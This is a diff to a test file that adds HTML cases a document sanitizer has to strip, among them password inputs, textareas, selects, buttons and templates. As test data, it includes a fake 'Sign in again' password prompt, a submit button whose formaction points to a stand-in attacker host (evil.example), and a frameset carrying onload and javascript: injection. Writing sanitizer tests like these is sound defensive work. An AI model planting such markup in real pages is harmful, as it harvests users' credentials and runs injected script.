@@ -97,6 +97,15 @@ describe('sanitizeDocument', () => {
       '<frameset onload="window.__hostile=true"><frame src="javascript:window.__hostile=true"></frameset>',
       'frame',
     ],
+    ['a password field', '<div>Sign in again <input type="password" name="pw"></div>', 'input'],
+    ['a text area', '<textarea name="note">your password</textarea>', 'textarea'],
+    [
+      'a select with its options',
+      '<select name="s"><option>one</option><option>two</option></select>',
+      'select, option',
+    ],
+    ['a button', '<button type="submit" formaction="https://evil.example/">Sign in</button>', 'button'],
+    ['a template with its markup', '<template><input name="x"><p>later</p></template>', 'template, input'],
   ])('removes %s', (_name, body, selector) => {
     const html = sanitizeDocument(serviceDocument(`<p>before</p>${body}<p>after</p>`));
     const root = parse(html);
